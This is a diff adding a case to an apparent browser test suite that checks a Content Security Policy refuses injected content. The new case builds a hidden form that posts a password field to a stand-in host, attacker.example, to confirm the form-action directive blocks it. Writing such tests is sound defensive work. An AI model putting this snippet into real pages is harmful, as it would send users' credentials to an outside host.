@@ -149,6 +149,26 @@ test.describe('what is injected into the running app is refused', () => {
       },
     },
     {
+      name: 'a form sent to another host',
+      directive: 'form-action',
+      inject: () => {
+        // Into a frame of the page: the driver would wait for a refused navigation of the page itself.
+        const sink = document.createElement('iframe');
+        sink.name = 'sink';
+        document.body.append(sink);
+        const form = document.createElement('form');
+        form.method = 'post';
+        form.action = 'https://attacker.example/collect';
+        form.target = 'sink';
+        const field = document.createElement('input');
+        field.name = 'password';
+        field.value = 'x';
+        form.append(field);
+        document.body.append(form);
+        form.submit();
+      },
+    },
+    {
       name: 'an inline style element',
       directive: 'style-src-elem',
       inject: () => {
